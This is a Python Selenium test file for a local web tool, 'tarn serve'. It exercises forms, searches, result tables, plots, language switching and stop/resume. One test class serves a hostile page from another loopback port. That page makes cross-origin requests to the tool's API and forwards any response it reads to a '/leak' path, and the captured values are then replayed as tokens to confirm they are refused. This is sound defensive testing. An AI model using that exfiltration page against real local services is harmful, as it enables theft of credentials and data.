"""tarn serve in a real browser: Debian's chromium, headless, driven by
chromedriver through python3-selenium, in a 1400 x 1000 window. Fills the
form of three modes, sees the message of a bad field, runs each search to
100 %, sorts and filters the table, reads the figures of a filtered plot,
downloads the result and the filtered lines and compares them with
`tarn search`; refuses a pasted request `tarn check` refuses; then stops a
long job mid-way, restarts the server, resumes it and compares again; and
plays another local user's server on another loopback port, whose page the
browser opens after tarn's, and replays against tarn whatever reached it.
Screenshots of the page in English and Japanese go to --shots.

    /usr/bin/python3 tests/web/browser_test.py --tarn build/tools/tarn/tarn [--shots docs]
"""
import argparse
import http.client
import json
import os
import shutil
import sys
import tempfile
import threading
import time
import unittest
import urllib.parse
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer

from selenium import webdriver
from selenium.webdriver.chrome.service import Service
from selenium.webdriver.common.by import By
from selenium.webdriver.support.ui import Select

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from tarn_server import TarnServer, long_search, tarn_search  # noqa: E402

ARGS = None


def find_program(setting, *names):
    for candidate in [setting, *names]:
        if candidate and shutil.which(candidate):
            return shutil.which(candidate)
    raise unittest.SkipTest(f"none of {names} on PATH")


def browser(download_dir, lang="en-US"):
    options = webdriver.ChromeOptions()
    for flag in ["--headless=new", "--disable-gpu", "--disable-quic", "--no-first-run", "--disable-background-networking",
                 "--disable-component-update", "--disable-sync", "--window-size=1400,1000", "--lang=" + lang]:
        options.add_argument(flag)
    if hasattr(os, "geteuid") and os.geteuid() == 0:
        options.add_argument("--no-sandbox")  # chromium refuses to start as root without it
    options.add_argument("--user-data-dir=" + tempfile.mkdtemp(prefix="tarn-chromium-"))
    options.binary_location = find_program(os.environ.get("TARN_CHROMIUM"), "chromium", "chromium-browser")
    options.add_experimental_option("prefs", {"download.default_directory": download_dir,
                                              "download.prompt_for_download": False, "intl.accept_languages": lang})
    driver = webdriver.Chrome(service=Service(find_program(os.environ.get("TARN_CHROMEDRIVER"), "chromedriver")),
                              options=options)
    driver.set_page_load_timeout(30)
    return driver


def until(condition, seconds=60, what="the page"):
    deadline = time.monotonic() + seconds
    last = None
    while time.monotonic() < deadline:
        try:
            value = condition()
            if value:
                return value
        except Exception as e:  # the page is being redrawn
            last = e
        time.sleep(0.1)
    raise AssertionError(f"{what} did not get there in {seconds} s ({last})")


class BrowserCase(unittest.TestCase):
    """A server of its own and a browser, with the steps of a user."""

    def setUp(self):
        self.folder = tempfile.mkdtemp(prefix="tarn-browser-")
        self.downloads = os.path.join(self.folder, "downloads")
        os.makedirs(self.downloads)
        self.data = os.path.join(self.folder, "data")
        self.server = TarnServer(ARGS.tarn, self.data, threads=1).start()
        self.driver = browser(self.downloads)

    def tearDown(self):
        self.driver.quit()
        self.server.stop()
        shutil.rmtree(self.folder, ignore_errors=True)

    # --- the page ---------------------------------------------------------
    def by_id(self, element_id):
        return self.driver.find_element(By.ID, element_id)

    def shot(self, name):
        if ARGS.shots:
            self.driver.save_screenshot(os.path.join(ARGS.shots, name))

    def open_page(self):
        self.driver.get(self.server.url)
        until(lambda: self.by_id("mode").find_elements(By.TAG_NAME, "option"), what="the form")
        self.assertNotIn("token", self.driver.current_url)  # the token went into the page's own storage

    def check_message(self):
        return self.by_id("check-message").text

    def wait_checked(self):
        return until(lambda: (m := self.check_message()) and m != "Checking…" and m, what="the check")

    def choose_mode(self, mode):
        Select(self.by_id("mode")).select_by_value(mode)
        until(lambda: self.driver.find_element(By.CSS_SELECTOR, "#request-form fieldset"), what="the form of " + mode)
        self.assertIn("within the limits", self.wait_checked())

    def type_into(self, element_id, text):
        e = self.by_id(element_id)
        e.clear()
        e.send_keys(text)

    def start(self):
        self.by_id("start").click()
        message = until(lambda: "Started job" in self.check_message() and self.check_message(), what="Start")
        return message.split()[-1].rstrip(".")

    def job_row(self, job_id):
        return self.driver.find_element(By.CSS_SELECTOR, f'#job-list [data-job="{job_id}"]')

    def job_state(self, job_id):
        return self.job_row(job_id).get_attribute("data-state")

    def wait_state(self, job_id, state, seconds=240):
        until(lambda: self.job_state(job_id) == state, seconds, f"job {job_id} {state}")

    def click_action(self, job_id, action):
        button = until(lambda: self.job_row(job_id).find_element(By.CSS_SELECTOR, f'button[data-action="{action}"]'),
                       what=f"the {action} button of {job_id}")
        button.click()

    def download(self, link_id, name):
        path = os.path.join(self.downloads, name)
        self.by_id(link_id).click()
        until(lambda: os.path.exists(path) and not os.path.exists(path + ".crdownload"), 60, "the download of " + name)
        time.sleep(0.2)
        with open(path, "rb") as f:
            return f.read()

    def reference(self, job_id):
        """`tarn search` of the request the page downloads as TOML."""
        toml = self.download("download-request", f"tarn-{job_id}.toml")
        path = os.path.join(self.folder, job_id + ".toml")
        with open(path, "wb") as f:
            f.write(toml)
        return tarn_search(ARGS.tarn, path, os.path.join(self.folder, job_id + ".txt"))

    def table_column(self, index):
        rows = self.driver.find_elements(By.CSS_SELECTOR, "#result-table tbody tr")
        return [r.find_elements(By.TAG_NAME, "td")[index].text for r in rows]

    def header_index(self, name):
        heads = self.driver.find_elements(By.CSS_SELECTOR, "#result-table thead th button")
        return next(i for i, h in enumerate(heads) if h.text.split(" ")[0] == name)

    def table_status(self):
        return self.by_id("table-status").text



class BrowserTest(BrowserCase):
    def test_every_mode_form_gives_a_good_request(self):
        self.open_page()
        modes = [o.get_attribute("value") for o in self.by_id("mode").find_elements(By.TAG_NAME, "option")]
        self.assertEqual(modes, ["iv", "iv-pid", "window", "pattern", "shuffle", "lcg-iv", "inheritance"])
        for mode in modes:
            self.choose_mode(mode)  # the example's values, written back as TOML, pass the server's check

    def test_three_modes_from_form_to_bytes(self):
        self.open_page()
        for mode, lines in [("iv", 27), ("window", None), ("inheritance", 129)]:
            self.choose_mode(mode)
            # A bad field: its message appears beside it, and Start is off.
            self.type_into("f-time_hours-1", "25")
            error = until(lambda: self.driver.find_element(By.CSS_SELECTOR, '[data-path="time.hours"] .error').text,
                          what="the message of a bad hour")
            self.assertIn("0 to 23", error)
            self.assertFalse(self.by_id("start").is_enabled())
            if mode == "iv":
                self.shot("web-form.png")
            self.type_into("f-time_hours-1", "15")
            self.assertIn("within the limits", until(lambda: "within" in self.check_message() and self.check_message()))
            self.assertEqual(self.driver.find_element(By.CSS_SELECTOR, '[data-path="time.hours"] .error').text, "")

            job_id = self.start()
            self.wait_state(job_id, "finished")
            self.assertEqual(self.job_row(job_id).find_element(By.CSS_SELECTOR, ".percent").text, "100.0 %")
            self.click_action(job_id, "open")
            until(lambda: "complete" in self.by_id("index-progress").text, what="the index")
            total = int(until(lambda: self.table_status().split()[0]).replace(",", ""))
            if lines is not None:
                self.assertEqual(total, lines)
            data = self.download("download-txt", f"tarn-{job_id}.txt")
            self.assertEqual(data, self.reference(job_id), mode)
            self.assertEqual(data.count(b"\r\n") - 1, total)
            csv = self.download("download-csv", f"tarn-{job_id}.csv")
            self.assertTrue(csv.startswith(b"\xef\xbb\xbf"))

            if mode == "iv":
                self.sort_filter_and_plot(job_id)

    def sort_filter_and_plot(self, job_id):
        h = self.header_index("H")
        self.driver.find_elements(By.CSS_SELECTOR, "#result-table thead th button")[h].click()
        until(lambda: "▲" in self.driver.find_elements(By.CSS_SELECTOR, "#result-table thead th button")[h].text)
        values = [int(v) for v in self.table_column(h)]
        self.assertEqual(values, sorted(values))
        self.driver.find_elements(By.CSS_SELECTOR, "#result-table thead th button")[h].click()
        until(lambda: "▼" in self.driver.find_elements(By.CSS_SELECTOR, "#result-table thead th button")[h].text)
        until(lambda: [int(v) for v in self.table_column(h)] == sorted(values, reverse=True), what="the reverse sort")

        self.type_into("f-timer0-min", "c7a")
        self.type_into("f-timer0-max", "c7a")
        self.by_id("apply-filters").click()
        until(lambda: "match the filter" in self.table_status(), what="the filter")
        t0 = self.header_index("Timer0")
        self.assertEqual(set(self.table_column(t0)), {"c7a"})
        self.assertTrue(self.table_status().startswith("11 of 27 lines"), self.table_status())

        # The plots follow the filter and say so; the figures behind the Timer0 plot.
        until(lambda: "only the 11 lines" in self.by_id("plots-scope").text, what="the filtered plots")
        plot = until(lambda: self.driver.find_element(By.CSS_SELECTOR, '.plot[data-plot="timer0"]'), what="the plot")
        plot.find_element(By.TAG_NAME, "summary").click()
        until(lambda: self.plot_figures("timer0") == {"c7a": 11}, what="the filtered Timer0 figures")
        self.assertEqual(sum(self.plot_figures("hour").values()), 11)
        # A distribution's axis holds every value of its range, those without a line too.
        Select(until(lambda: self.by_id("plot-value-column"), what="the value plot")).select_by_visible_text("H")
        until(lambda: list(self.plot_figures("values")) == [str(v) for v in range(32)], what="every value of H")
        self.assertEqual(sum(self.plot_figures("values").values()), 11)
        self.driver.execute_script("document.getElementById('filters').scrollIntoView()")
        self.shot("web-results.png")

        # A bad bound: the message names the column and its form, and the old rows go.
        self.type_into("f-timer0-min", "zz")
        self.by_id("apply-filters").click()
        until(lambda: "hexadecimal" in self.table_status(), what="the refused filter")
        self.assertIn("Timer0", self.table_status())
        self.assertEqual(self.table_column(t0), [])
        self.type_into("f-timer0-min", "c7a")
        self.by_id("apply-filters").click()
        until(lambda: "match the filter" in self.table_status(), what="the filter again")

        # The page in Japanese: labels, help, messages and column names.
        Select(self.by_id("lang")).select_by_value("ja")
        until(lambda: self.header_index("めざパ") >= 0, what="Japanese names")
        until(lambda: "じめん" in self.table_column(self.header_index("めざパ")), what="Japanese cells")
        self.assertEqual(self.by_id("start").text, "開始")
        self.assertIn("上限", self.check_message())
        # The filtered lines as CSV, named as the table names them: the
        # header and the lines of the reference result with that Timer0.
        csv = self.download("download-filtered", f"tarn-{job_id}-filtered.csv").decode("utf-8-sig").split("\r\n")
        reference = self.reference(job_id).decode("shift_jis").split("\r\n")
        self.assertEqual(csv, reference[:1] + [r for r in reference[1:-1] if r.split(",")[t0] == "c7a"] + [""])
        self.driver.execute_script("window.scrollTo(0, 0)")
        self.shot("web-form-ja.png")
        self.driver.execute_script("document.getElementById('filters').scrollIntoView()")
        self.shot("web-results-ja.png")
        Select(self.by_id("lang")).select_by_value("en")
        until(lambda: self.header_index("hidden_power") >= 0, what="English names")
        until(lambda: "Ground" in self.table_column(self.header_index("hidden_power")), what="English cells")

    def plot_figures(self, name):
        figures = {}
        for row in self.driver.find_elements(By.CSS_SELECTOR, f'.plot[data-plot="{name}"] details tbody tr'):
            k, n = [td.get_attribute("textContent") for td in row.find_elements(By.TAG_NAME, "td")]
            figures[k] = int(n.replace(",", ""))
        return figures

    def test_the_bar_keeps_start_the_estimate_and_the_question_in_view(self):
        self.open_page()
        self.choose_mode("iv")
        inside = "const r = document.getElementById(arguments[0]).getBoundingClientRect(); return r.top >= 0 && r.bottom <= innerHeight;"
        for element in ("start", "check-message", "estimate-line"):
            self.assertTrue(self.driver.execute_script(inside, element), element)
        self.driver.execute_script("window.scrollTo(0, document.body.scrollHeight / 2)")
        self.assertTrue(self.driver.execute_script(inside, "start"), "Start after scrolling")

        # Over the limits: the question beside Start, and Start waits for it.
        self.driver.execute_script("document.getElementById('f-dates_to').value = '2099-12-31';"
                                   "document.getElementById('f-timer0_range-0').value = '0';"
                                   "const e = document.getElementById('f-timer0_range-1'); e.value = 'FFFF';"
                                   "e.dispatchEvent(new Event('input', { bubbles: true }));")
        until(lambda: "over the limits" in self.check_message(), what="the over-limit verdict")
        self.assertTrue(self.by_id("force-box").is_displayed())
        self.assertFalse(self.by_id("start").is_enabled())
        self.by_id("force").click()
        self.assertTrue(self.by_id("start").is_enabled())
        self.assertTrue(self.driver.execute_script(inside, "force-box"))

        # A mistake in a folded field opens "More" and is marked there.
        self.driver.execute_script("window.scrollTo(0, 0)")
        self.assertFalse(self.by_id("more-fields").get_attribute("open"))
        summary = self.driver.find_element(By.CSS_SELECTOR, "#more-fields > summary")
        self.driver.execute_script("arguments[0].scrollIntoView({ block: 'center' })", summary)
        summary.click()
        self.type_into("f-message_word6", "0xZZ")
        summary.click()  # folded again before the check answers
        until(lambda: self.driver.find_element(By.CSS_SELECTOR, '[data-path="message.word6"] .error').text, what="the folded mistake")
        self.assertTrue(self.by_id("more-fields").get_attribute("open"))
        self.assertIn("under “More”", self.check_message())

    def test_the_language_comes_from_the_browser_until_the_switch_chooses(self):
        self.driver.quit()
        self.driver = browser(self.downloads, "ja")
        self.open_page()
        until(lambda: self.by_id("start").text == "開始", what="the Japanese page")
        self.assertEqual(self.driver.find_element(By.CSS_SELECTOR, '[data-path="dates.from"] label').text, "開始日")
        self.assertEqual(self.by_id("lang").get_attribute("value"), "ja")
        self.assertIn("上限", until(lambda: "上限" in self.check_message() and self.check_message()))
        self.assertEqual(self.driver.find_element(By.CSS_SELECTOR, "html").get_attribute("lang"), "ja")
        Select(self.by_id("lang")).select_by_value("en")
        until(lambda: self.by_id("start").text == "Start", what="the switch to English")
        self.assertIn("within the limits", until(lambda: "within" in self.check_message() and self.check_message()))
        self.open_page()  # the choice is kept for this address
        until(lambda: self.by_id("start").text == "Start", what="English after a reload")

    def test_key_combinations_plot_the_top_20_and_others(self):
        self.open_page()
        keyed = self.example("iv").replace("minutes = [0, 59]", "minutes = [0, 9]").replace(
            "[timer0]", "[keys]\nsearch = true\n\n[timer0]")
        self.by_id("paste-toggle").click()
        self.driver.execute_script("document.getElementById('paste-text').value = arguments[0]", keyed)
        self.by_id("paste-import").click()
        until(lambda: self.by_id("import-message").text == "Imported.", what="the import")
        self.assertIn("within the limits", until(lambda: "within" in self.check_message() and self.check_message()))
        job_id = self.start()
        self.wait_state(job_id, "finished")
        self.click_action(job_id, "open")
        until(lambda: "complete" in self.by_id("index-progress").text, what="the index")
        total = int(until(lambda: self.table_status().split()[0]).replace(",", ""))
        until(lambda: len(self.plot_figures("keys")) == 21, what="the key plot")
        figures = list(self.plot_figures("keys").items())
        self.assertEqual(figures[-1][0], "others")
        counts = [n for _, n in figures[:-1]]
        self.assertEqual(counts, sorted(counts, reverse=True))
        self.assertEqual(sum(n for _, n in figures), total)

    def example(self, mode):
        with open(os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..", "examples", mode + ".toml")) as f:
            return f.read()

    def test_stop_restart_resume_gives_the_same_bytes(self):
        self.open_page()
        request = long_search(256)
        self.by_id("paste-toggle").click()
        # Refused as `tarn check` refuses it: the form stays, nothing reads as good.
        self.by_id("paste-text").send_keys(request.replace("hours = ", "hour = "))
        self.by_id("paste-import").click()
        refusal = until(lambda: "Not imported" in self.by_id("import-message").text and self.by_id("import-message").text)
        self.assertIn("did you mean time.hours?", refusal)
        self.assertNotIn("good", self.check_message())
        self.assertFalse(self.by_id("start").is_enabled())
        self.by_id("paste-text").clear()
        self.by_id("paste-text").send_keys(request)
        self.by_id("paste-import").click()
        until(lambda: self.by_id("import-message").text == "Imported.", what="the import")
        self.assertEqual(self.by_id("f-timer0_range-1").get_attribute("value"), "0xCFF")
        self.assertIn("within the limits", until(lambda: "within" in self.check_message() and self.check_message()))
        job_id = self.start()
        self.click_action(job_id, "open")
        until(lambda: self.job_state(job_id) == "running" and
              float(self.job_row(job_id).find_element(By.CSS_SELECTOR, ".percent").text.split()[0]) >= 5,
              120, "progress past 5 %")
        until(lambda: self.driver.find_elements(By.CSS_SELECTOR, '.plot[data-plot="hour"] details tbody tr') and
              int(self.table_status().split()[0].replace(",", "")) > 0, 60, "a live table and plot")
        self.driver.execute_script("window.scrollTo(0, 0)")
        self.shot("web-running.png")
        self.click_action(job_id, "stop")
        self.wait_state(job_id, "stopped", 60)
        self.assertTrue(self.job_row(job_id).find_elements(By.CSS_SELECTOR, 'button[data-action="resume"]'))
        # A stopped job reads as one, says what Resume does and keeps its day.
        item = self.job_row(job_id)
        self.assertEqual(item.find_element(By.CSS_SELECTOR, ".state").text, "stopped")
        self.assertEqual(item.find_element(By.CSS_SELECTOR, ".note").text, "Resume continues it from where it stopped.")
        self.assertEqual(item.find_element(By.CSS_SELECTOR, ".day").text, "at 2013-01-02")
        self.assertEqual(item.find_element(By.CSS_SELECTOR, ".what").text, "2013-01-02, hours 0–23")

        # Another start of the server on the same data folder: the job is
        # still there, resumable.
        self.server.stop()
        self.server = TarnServer(ARGS.tarn, self.data, threads=2).start()
        self.open_page()
        until(lambda: self.job_state(job_id) == "stopped", what="the job after the restart")
        self.click_action(job_id, "resume")
        self.wait_state(job_id, "finished", 300)
        self.click_action(job_id, "open")
        data = self.download("download-txt", f"tarn-{job_id}.txt")
        self.assertEqual(data, self.reference(job_id))

        # Delete, after the confirmation.
        self.click_action(job_id, "delete")
        self.driver.switch_to.alert.accept()
        until(lambda: not self.driver.find_elements(By.CSS_SELECTOR, f'#job-list [data-job="{job_id}"]'), what="the delete")
        self.assertFalse(os.path.exists(os.path.join(self.data, "jobs", job_id)))


class Recorder(BaseHTTPRequestHandler):
    """Another local user's server: keeps every request it gets, and serves a
    page that asks the browser for tarn's API in every way a page can (an
    image, a script, a fetch with credentials, a form post)."""
    received = []
    tarn_origin = ""

    def record(self):
        length = int(self.headers.get("Content-Length") or 0)
        self.received.append({"path": self.path, "headers": dict(self.headers.items()),
                              "body": self.rfile.read(length).decode("latin-1")})

    def do_GET(self):
        self.record()
        api = self.tarn_origin + "/api/jobs"
        page = f"""<!doctype html><title>elsewhere</title>
<img src="{api}"><script src="{api}"></script>
<form id="f" method="post" action="{self.tarn_origin}/api/jobs" target="sink"><input name="toml" value="x"></form>
<iframe name="sink"></iframe>
<script>
fetch("{api}", {{credentials: "include"}}).then(r => r.text()).then(t => fetch("/leak?" + encodeURIComponent(t)), () => {{}});
document.getElementById("f").submit();
</script>""".encode()
        self.send_response(200)
        self.send_header("Content-Type", "text/html; charset=utf-8")
        self.send_header("Content-Length", str(len(page)))
        self.end_headers()
        self.wfile.write(page)

    do_POST = do_GET

    def log_message(self, *args):
        pass


class StolenCredential(BrowserCase):
    def test_what_a_page_on_another_loopback_port_receives_opens_nothing(self):
        Recorder.received = []
        Recorder.tarn_origin = f"http://127.0.0.1:{self.server.port}"
        other = ThreadingHTTPServer(("127.0.0.1", 0), Recorder)
        threading.Thread(target=other.serve_forever, daemon=True).start()
        try:
            self.open_page()
            until(lambda: self.by_id("jobs-empty").is_displayed(), what="the job list")
            # From tarn's page to the other port, as a link followed would.
            self.driver.execute_script("location.href = arguments[0]", f"http://127.0.0.1:{other.server_port}/from-tarn")
            until(lambda: len(Recorder.received) >= 2, 30, "the other page's requests")
            time.sleep(1)  # its fetch, image and form have run
        finally:
            other.shutdown()
            other.server_close()
        received = list(Recorder.received)
        self.assertNotIn(self.server.token, json.dumps(received))
        # Every value the other server saw, tried as the token, a bearer
        # token, a ticket and as the cookies and headers themselves.
        candidates = set()
        for r in received:
            url = urllib.parse.urlsplit(r["path"])
            for text in [url.query, url.fragment, r["body"], *r["headers"].values()]:
                for _, value in urllib.parse.parse_qsl(text):
                    candidates.add(value)
                candidates.update(part.split("=", 1)[-1].strip() for part in text.split(";"))
        tries = [{"X-Tarn-Token": c} for c in candidates] + [{"Authorization": "Bearer " + c} for c in candidates]
        tries += [{k: v for k, v in r["headers"].items() if k not in ("Host", "Origin", "Content-Length")} for r in received]
        for headers in tries:
            for path in ["/api/jobs"] + [f"/api/events?ticket={urllib.parse.quote(c)}" for c in candidates if c][:1]:
                c = http.client.HTTPConnection("127.0.0.1", self.server.port, timeout=10)
                c.request("GET", path, headers=dict(headers, Host=f"127.0.0.1:{self.server.port}"))
                status = c.getresponse().status
                c.close()
                self.assertEqual(status, 401, (path, headers))
        # Back on tarn's address without the token in it: the page still
        # works from its own storage.
        self.driver.get(f"http://127.0.0.1:{self.server.port}/")
        until(lambda: self.by_id("mode").find_elements(By.TAG_NAME, "option"), what="the form again")
        until(lambda: self.by_id("jobs-empty").is_displayed(), what="the job list again")
        self.assertFalse(self.driver.find_elements(By.ID, "no-token"))
        # Without it (another tab, a stale token) the page says where it is.
        self.driver.execute_script("sessionStorage.clear()")
        self.driver.refresh()
        self.assertIn("Open the address that tarn serve printed", until(lambda: self.by_id("no-token").text))


class Summary(unittest.TextTestResult):
    pass


if __name__ == "__main__":
    parser = argparse.ArgumentParser()
    parser.add_argument("--tarn", required=True)
    parser.add_argument("--shots", help="folder for the screenshots")
    ARGS, rest = parser.parse_known_args()
    ARGS.tarn = os.path.abspath(ARGS.tarn)
    if ARGS.shots:
        os.makedirs(ARGS.shots, exist_ok=True)
    result = unittest.main(argv=[sys.argv[0]] + rest, verbosity=2, exit=False).result
    failed = len(result.failures) + len(result.errors)
    print(f"{result.testsRun - failed - len(result.skipped)} passed, {failed} failed, {len(result.skipped)} skipped")
    sys.exit(1 if failed else 0)
